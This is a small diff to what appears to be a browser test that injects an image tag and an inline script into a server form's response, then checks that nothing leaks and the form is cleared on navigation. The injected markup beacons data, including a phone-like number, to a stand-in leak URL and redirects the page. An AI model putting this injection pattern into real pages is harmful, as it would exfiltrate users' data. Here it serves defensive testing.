@@ -284,7 +284,8 @@ test('a server form sends nothing out with a picture, and is emptied when it goe
     const extra =
       `<img src="${leak}?by=img&d=13800000001">` +
       `<script>new Image().src = '${leak}?by=script';` +
-      `setTimeout(function () { location.href = '${site.origin}elsewhere'; }, 1500);</script>`;
+      // once drawn, the page goes elsewhere
+      `addEventListener('load', function () { setTimeout(function () { location.href = '${site.origin}elsewhere'; }, 300); });</script>`;
     await route.fulfill({ json: { ...answer, data: answer.data.replace('</body>', `${extra}</body>`) } });
   });
   await signedIn(app);
